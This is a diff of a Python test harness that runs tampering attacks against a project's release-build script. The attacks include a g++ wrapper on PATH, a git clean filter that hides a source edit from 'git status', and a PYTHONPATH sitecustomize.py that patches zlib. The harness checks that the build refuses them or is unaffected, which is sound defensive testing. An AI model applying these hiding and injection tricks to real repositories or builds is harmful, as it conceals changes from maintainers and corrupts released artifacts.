-def make_attacks(place, tally):
-    clone = os.path.join(place.work, "make")
-    subprocess.run(["git", "clone", "--quiet", ROOT, clone], check=True, stdin=subprocess.DEVNULL)
-    make = os.path.join(clone, "release", "make")
-    head_time = git(clone, "log", "-1", "--format=%ct").decode().strip()
-    tmp = os.path.join(place.work, "make-tmp")
-    os.mkdir(tmp)
+class MakeClone:
+    """A clone of this one for the attacks on release/make, made once; its
+    files are put back after each attack."""
 
-    def run_make(args, env=None, out=None):
-        out = out or tempfile.mkdtemp(dir=place.work)
-        env = dict(os.environ, TMPDIR=tmp, **(env or {}))
-        return run([make, "--out", out] + args, clone, env, 900), out
+    def __init__(self, place):
+        self.place = place
+        self.clone, _ = clone_of(place, "make")
+        self.make = os.path.join(self.clone, "release", "make")
+        self.head_time = git(self.clone, "log", "-1", "--format=%ct").decode().strip()
+        self.tmp = os.path.join(place.work, "make-tmp")
+        os.mkdir(self.tmp)
 
-    # A g++ first on PATH that builds without optimization, and tar's and
-    # gzip's options: the same bytes, and the wrapper never runs.
+    def run(self, args, env=None, out=None, limit=900):
+        """release/make --out OUT (a new folder by default) ARGS, with the
+        caller's environment and ENV."""
+        out = out or tempfile.mkdtemp(dir=self.place.work)
+        env = dict(os.environ, TMPDIR=self.tmp, **(env or {}))
+        return run([self.make, "--out", out] + args, self.clone, env, limit), out
+
+    def path(self, name):
+        return os.path.join(self.clone, name)
+
+
+def make_clone(place):
+    if not hasattr(place, "make_clone"):
+        place.make_clone = MakeClone(place)
+    return place.make_clone
+
+
+def refused(tally, name, r, out, phrase):
+    """release/make's run R stopped (exit 1), with a line holding PHRASE, and
+    left nothing in OUT."""
+    line = next((ln for ln in lines(r) + r.out.splitlines() if phrase in ln), None)
+    if r.timed_out:
+        tally.missed(name, f"still running after {r.seconds:.0f} s, killed")
+    elif r.status != 1 or not line or os.listdir(out):
+        tally.missed(name, f"exit status {r.status}, and no line holds \"{shown(phrase)}\""
+                     + (f", left {os.listdir(out)}" if os.listdir(out) else "") + ": "
+                     + shown(" | ".join((lines(r) or r.out.splitlines())[-3:])))
+    else:
+        tally.rejected(name, line.strip())
+
+
+def make_gxx_wrapper(place, tally):
+    """A g++ first on PATH that builds without optimization, and tar's and
+    gzip's options: the same bytes, and the wrapper never runs."""
+    m = make_clone(place)
     wrap = os.path.join(place.work, "wrap")
     os.mkdir(wrap)
     mark = os.path.join(place.work, "g++-ran")
@@ -1423,57 +1779,69 @@ def make_attacks(place, tally):
     objects = []
     for compiler in (os.path.join(wrap, "g++"), "/usr/bin/g++"):
         obj = os.path.join(place.work, f"main.{len(objects)}.o")
-        subprocess.run([compiler, "-O2", "-c", "-o", obj, os.path.join(clone, "main.cpp")], check=True,
+        subprocess.run([compiler, "-O2", "-c", "-o", obj, m.path("main.cpp")], check=True,
                        stdin=subprocess.DEVNULL)
         with open(obj, "rb") as f:
             objects.append(f.read())
     if objects[0] == objects[1] or not os.path.exists(mark):
-        tally.missed("make-g++-wrapper", "control: the wrapper changes nothing")
+        return tally.missed("make-g++-wrapper", "control: the wrapper changes nothing")
+    os.unlink(mark)
+    print("make-g++-wrapper: control: run, the wrapper makes another main.o")
+    plain, one = m.run(["linux-x86_64"])
+    hostile = dict(PATH=wrap + os.pathsep + os.environ.get("PATH", ""), TAR_OPTIONS="-P", GZIP="-1")
+    wrapped, two = m.run(["linux-x86_64"], hostile)
+    if plain.status != 0 or wrapped.status != 0:
+        tally.missed("make-g++-wrapper", f"release/make failed ({plain.status}, {wrapped.status}): "
+                     + shown(" | ".join(lines(plain)[-3:] + lines(wrapped)[-3:])))
+    elif os.path.exists(mark):
+        tally.missed("make-g++-wrapper", "release/make ran the g++ of the caller's PATH")
+    elif files_of(one) != files_of(two):
+        tally.missed("make-g++-wrapper", "the release differs with the wrapper on PATH")
     else:
-        os.unlink(mark)
-        print("make-g++-wrapper: control: run, the wrapper makes another main.o")
-        plain, one = run_make(["linux-x86_64"])
-        hostile = dict(PATH=wrap + os.pathsep + os.environ.get("PATH", ""), TAR_OPTIONS="-P", GZIP="-1")
-        wrapped, two = run_make(["linux-x86_64"], hostile)
-        if plain.status != 0 or wrapped.status != 0:
-            tally.missed("make-g++-wrapper", f"release/make failed ({plain.status}, {wrapped.status}): "
-                         + shown(" | ".join(lines(plain)[-3:] + lines(wrapped)[-3:])))
-        elif os.path.exists(mark):
-            tally.missed("make-g++-wrapper", "release/make ran the g++ of the caller's PATH")
-        elif files_of(one) != files_of(two):
-            tally.missed("make-g++-wrapper", "the release differs with the wrapper on PATH")
-        else:
-            tally.held("make-g++-wrapper", f"the same bytes ({len(files_of(one))} files) with the "
-                       "wrapper first on PATH, TAR_OPTIONS=-P and GZIP=-1; the wrapper never ran")
+        tally.held("make-g++-wrapper", f"the same bytes ({len(files_of(one))} files) with the "
+                   "wrapper first on PATH, TAR_OPTIONS=-P and GZIP=-1; the wrapper never ran")
 
-    # A SOURCE_DATE_EPOCH that is not the commit's time.
-    r, out = run_make(["--source"], dict(SOURCE_DATE_EPOCH="1000000000"))
-    line = next((ln for ln in lines(r) if "1000000000" in ln and head_time in ln), None)
+
+def make_epoch(place, tally):
+    """A SOURCE_DATE_EPOCH that is not the commit's time."""
+    m = make_clone(place)
+    r, out = m.run(["--source"], dict(SOURCE_DATE_EPOCH="1000000000"))
+    line = next((ln for ln in lines(r) if "1000000000" in ln and m.head_time in ln), None)
     if r.status != 1 or not line or os.listdir(out):
         tally.missed("make-epoch", f"exit status {r.status}: " + shown(" | ".join(lines(r)[-3:])))
     else:
         tally.rejected("make-epoch", line)
 
-    # A clean filter that hides a change of main.cpp from git.
-    main = os.path.join(clone, "main.cpp")
+
+def make_filter(place, tally):
+    """A clean filter that hides a change of main.cpp from git."""
+    m = make_clone(place)
+    main = m.path("main.cpp")
     with open(main, "rb") as f:
         code = f.read()
     original = os.path.join(place.work, "main.cpp")
     shutil.copyfile(main, original)
-    attributes = os.path.join(clone, ".git", "info", "attributes")
+    attributes = os.path.join(m.clone, ".git", "info", "attributes")
     os.makedirs(os.path.dirname(attributes), exist_ok=True)
-    git(clone, "config", "filter.hide.clean", f"cat '{original}'")
+    git(m.clone, "config", "filter.hide.clean", f"cat '{original}'")
     with open(attributes, "w") as f:
         f.write("main.cpp filter=hide\n")
-    with open(main, "wb") as f:
-        f.write(code.replace(b"'a' + j", b"'b' + j", 1))
+    with open(main, "ab") as f:
+        f.write(b"static int hidden = 1;\n")
     try:
-        status = git(clone, "status", "--porcelain")
-        if status:
+        # Added through the filter, the index keeps HEAD's blob and takes
+        # the file's new size and time, so that nothing looks changed.
+        git(m.clone, "add", "main.cpp")
+        with open(main, "rb") as f:
+            changed = f.read() != code
+        status = git(m.clone, "status", "--porcelain")
+        if not changed:
+            tally.missed("make-filter", "control: main.cpp is as it was")
+        elif status:
             tally.missed("make-filter", "control: git status shows the change: " + shown(status))
         else:
-            print("make-filter: control: main.cpp is changed, and git status shows nothing")
-            r, out = run_make(["--source"])
+            print("make-filter: control: main.cpp has a line more, and git status shows nothing")
+            r, out = m.run(["--source"])
             line = next((ln for ln in lines(r) if ln.strip() == "main.cpp"), None)
             if r.status != 1 or not line or os.listdir(out):
                 tally.missed("make-filter", f"exit status {r.status}: " + shown(" | ".join(lines(r)[-3:])))
@@ -1483,36 +1851,128 @@ def make_attacks(place, tally):
         with open(main, "wb") as f:
             f.write(code)
         os.unlink(attributes)
-        git(clone, "config", "--unset", "filter.hide.clean")
+        git(m.clone, "config", "--unset", "filter.hide.clean")
+        git(m.clone, "reset", "--quiet", "--", "main.cpp")
 
-    # A full disk for the release.
+
+def make_full_disk(place, tally):
+    """A full disk for the release."""
     if not ROOT_USER:
-        tally.skipped("make-full-disk", "mounting a small tmpfs for --out needs root")
-    else:
-        full = os.path.join(place.work, "full")
-        os.mkdir(full)
-        subprocess.run(["mount", "-t", "tmpfs", "-o", "size=16k,mode=0755", "attacks", full], check=True)
-        try:
-            room = os.statvfs(full)
-            print(f"make-full-disk: control: --out is a tmpfs of {room.f_bavail * room.f_frsize} bytes, "
-                  f"the source archive {os.path.getsize(os.path.join(place.good, S))}")
-            r, _ = run_make(["--source"], out=full)
-            left = os.listdir(full)
-            if r.status == 0 or left:
-                tally.missed("make-full-disk", f"exit status {r.status}, left {left}")
-            else:
-                tally.rejected("make-full-disk", lines(r)[-1])
-        finally:
-            subprocess.run(["umount", full], check=True)
+        return tally.skipped("make-full-disk", "mounting a small tmpfs for --out needs root")
+    m = make_clone(place)
+    full = os.path.join(place.work, "full")
+    os.mkdir(full)
+    subprocess.run(["mount", "-t", "tmpfs", "-o", "size=16k,mode=0755", "attacks", full], check=True)
+    try:
+        room = os.statvfs(full)
+        print(f"make-full-disk: control: --out is a tmpfs of {room.f_bavail * room.f_frsize} bytes, "
+              f"the source archive {os.path.getsize(os.path.join(place.good, S))}")
+        r, _ = m.run(["--source"], out=full)
+        left = os.listdir(full)
+        if r.status == 0 or left:
+            tally.missed("make-full-disk", f"exit status {r.status}, left {left}")
+        else:
+            tally.rejected("make-full-disk", lines(r)[-1])
+    finally:
+        subprocess.run(["umount", full], check=True)
 
-    # A committed file with a space and a non-ASCII letter in its name.
-    with open(os.path.join(clone, "notes \u00e9.txt"), "w") as f:
+
+def make_not_a_file(kind):
+    """LICENSE, a tracked file, is a FIFO or a folder: release/make --source
+    names it at once (a FIFO once made it wait for a writer)."""
+    def attack_it(place, tally):
+        name = f"make-{kind}"
+        m = make_clone(place)
+        path = m.path("LICENSE")
+        os.unlink(path)
+        (os.mkfifo if kind == "fifo" else os.mkdir)(path)
+        try:
+            what = source.kind_of(os.lstat(path).st_mode)
+            print(f"{name}: control: LICENSE is {what}, and git status says "
+                  + shown(git(m.clone, "status", "--porcelain", "LICENSE").decode().strip()))
+            r, out = m.run(["--source"], limit=60)
+            refused(tally, name, r, out, f"LICENSE ({what}, not a file)")
+        finally:
+            (os.unlink if kind == "fifo" else os.rmdir)(path)
+            git(m.clone, "checkout", "--quiet", "--", "LICENSE")
+    return attack_it
+
+
+SITECUSTOMIZE = """\
+import zlib
+open({mark!r}, "w").close()
+_compressobj = zlib.compressobj
+def compressobj(level=-1, *args, **kwargs):
+    return _compressobj(1, *args, **kwargs)
+zlib.compressobj = compressobj
+"""
+
+
+def make_sitecustomize(place, tally):
+    """A PYTHONPATH with a sitecustomize.py that marks that it ran and makes
+    zlib deflate at level 1: release/make --source gives the same bytes, and
+    the module never runs."""
+    m = make_clone(place)
+    site = os.path.join(place.work, "site")
+    os.mkdir(site)
+    mark = os.path.join(place.work, "sitecustomize-ran")
+    with open(os.path.join(site, "sitecustomize.py"), "w") as f:
+        f.write(SITECUSTOMIZE.format(mark=mark))
+    deflate = "import sys, zlib; c = zlib.compressobj(9); sys.stdout.buffer.write(c.compress(open(sys.argv[1], 'rb').read()) + c.flush())"
+    outputs = [subprocess.run(["python3", "-c", deflate, m.path("main.cpp")], capture_output=True, check=True,
+                              stdin=subprocess.DEVNULL, env=dict(os.environ, **extra)).stdout
+               for extra in ({}, {"PYTHONPATH": site})]
+    if outputs[0] == outputs[1] or not os.path.exists(mark):
+        return tally.missed("make-sitecustomize", "control: the module changes nothing")
+    os.unlink(mark)
+    print(f"make-sitecustomize: control: with PYTHONPATH={site}, python3 ran it and deflated "
+          f"main.cpp into {len(outputs[1])} bytes, not {len(outputs[0])}")
+    plain, one = m.run(["--source"])
+    hostile, two = m.run(["--source"], {"PYTHONPATH": site})
+    if plain.status != 0 or hostile.status != 0:
+        tally.missed("make-sitecustomize", f"release/make failed ({plain.status}, {hostile.status}): "
+                     + shown(" | ".join(lines(plain)[-3:] + lines(hostile)[-3:])))
+    elif os.path.exists(mark) or files_of(one) != files_of(two):
+        tally.missed("make-sitecustomize", "; ".join(
+            (["release/make ran the sitecustomize.py of the caller's PYTHONPATH"] if os.path.exists(mark) else [])
+            + ([f"the files differ: {sorted(n for n in files_of(one) if files_of(one)[n] != files_of(two).get(n))}"]
+               if files_of(one) != files_of(two) else ["its bytes are the same"])))
+    else:
+        tally.held("make-sitecustomize", f"the same bytes ({len(files_of(one))} files) with a "
+                   "sitecustomize.py on PYTHONPATH; it never ran")
+
+
+def make_untracked(place, tally):
+    """A file that is neither tracked nor ignored (a toolchain file not yet
+    added): release/make stops, naming it, for a release is the commit."""
+    m = make_clone(place)
+    name = "cmake/linux-riscv64.cmake"
+    with open(m.path(name), "w") as f:
+        f.write("set(CMAKE_SYSTEM_NAME Linux)\nset(CMAKE_SYSTEM_PROCESSOR riscv64)\n")
+    try:
+        status = git(m.clone, "status", "--porcelain", "--untracked-files=all").decode()
+        ignored = subprocess.run(["git", "-C", m.clone, "check-ignore", "-q", name],
+                                 stdin=subprocess.DEVNULL).returncode == 0
+        if f"?? {name}" not in status or ignored:
+            return tally.missed("make-untracked", f"control: {name} is not untracked: " + shown(status))
+        print(f"make-untracked: control: git status says \"?? {name}\", and it is not ignored")
+        r, out = m.run(["--source"], limit=300)
+        refused(tally, "make-untracked", r, out, name)
+    finally:
+        os.unlink(m.path(name))
+
+
+def make_notes(place, tally):
+    """A committed file with a space and a non-ASCII letter in its name
+    (committed in the clone: the last of the attacks on release/make)."""
+    m = make_clone(place)
+    with open(m.path("notes \u00e9.txt"), "w") as f:
         f.write("notes\n")
-    git(clone, "add", "notes \u00e9.txt")
-    git(clone, "commit", "--quiet", "-m", "notes")
-    r, out = run_make(["--source"])
-    c = run([os.path.join(clone, "release", "check"), "--archive", os.path.join(out, S)], clone,
-            dict(os.environ, TMPDIR=tmp), 300) if r.status == 0 else r
+    git(m.clone, "add", "notes \u00e9.txt")
+    git(m.clone, "commit", "--quiet", "-m", "notes")
+    r, out = m.run(["--source"])
+    c = run([os.path.join(m.clone, "release", "check"), "--archive", os.path.join(out, S)], m.clone,
+            dict(os.environ, TMPDIR=m.tmp), 300) if r.status == 0 else r
     if r.status != 0 or c.status != 0:
         tally.missed("make-notes", f"exit status {r.status}, then {c.status}: "
                      + shown(" | ".join(lines(r)[-3:] + lines(c)[-3:])))
@@ -1521,12 +1981,58 @@ def make_attacks(place, tally):
                    "release/check --archive pass: " + closing(c))
 
 
+# The attacks that are not rows of the table, in the order they run: each
+# is a function (place, tally) of its own.
+OTHERS = {
+    "binary-writes": binary_writes,
+    "binary-connects": binary_connects,
+    "binary-stays": binary_stays,
+    "binary-kills": binary_kills,
+    "binary-drains": binary_drains,
+    "binary-never-ends": binary_never_ends,
+    "dangling-commit": dangling_commit,
+    "older-commit": older_commit,
+    "no-git-good": no_git_good,
+    "no-git-main": no_git_main,
+    "make-g++-wrapper": make_gxx_wrapper,
+    "make-epoch": make_epoch,
+    "make-filter": make_filter,
+    "make-full-disk": make_full_disk,
+    "make-fifo": make_not_a_file("fifo"),
+    "make-folder": make_not_a_file("folder"),
+    "make-sitecustomize": make_sitecustomize,
+    "make-untracked": make_untracked,
+    "make-notes": make_notes,
+}
+
+
+def names():
+    """Every attack's name, in the order they run."""
+    found = [a.name for a in table(*LISTING)] + list(OTHERS)
+    assert len(found) == len(set(found)), "two attacks of one name"
+    return found
+
+
 # ---------------------------------------------------------------- main
 
+USAGE = "usage: release/attacks DIR [NAME...] | release/attacks --list"
+
+
 def main(argv):
-    if len(argv) != 1 or argv[0].startswith("-") or not os.path.isdir(argv[0]):
-        print("usage: release/attacks DIR", file=sys.stderr)
+    known = names()
+    if argv == ["--list"]:
+        print("\n".join(known))
+        return 0
+    if not argv or argv[0].startswith("-") or not os.path.isdir(argv[0]):
+        print(USAGE, file=sys.stderr)
         return 2
+    unknown = [n for n in argv[1:] if n not in known]
+    if unknown:
+        print(f"attacks: no attack {', '.join(map(shown, unknown))}; the attacks are: {', '.join(known)}",
+              file=sys.stderr)
+        print(USAGE, file=sys.stderr)
+        return 2
+    wanted = set(argv[1:] or known)
     start = time.monotonic()
     place = Place()
     place.good = os.path.abspath(argv[0])
@@ -1536,14 +2042,12 @@ def main(argv):
             print("attacks: the good release does not pass, so no attack would show anything",
                   file=sys.stderr)
             return 1
-        tools = {"i386": i386_binary(place.work),
-                 "parent": git(ROOT, "rev-parse", "HEAD~1").decode().strip()}
-        for a in table(place, tools):
-            attack(place, a, tally)
-        probes(place, tally)
-        other_commits(place, tally)
-        no_git(place, tally)
-        make_attacks(place, tally)
+        for a in table(place, table_tools(place.good, place.work)):
+            if a.name in wanted:
+                attack(place, a, tally)
+        for name, run_it in OTHERS.items():
+            if name in wanted:
+                run_it(place, tally)
     finally:
         place.close()
     print(f"attacks: took {time.monotonic() - start:.0f} s; " + "; ".join(tally.bounds))
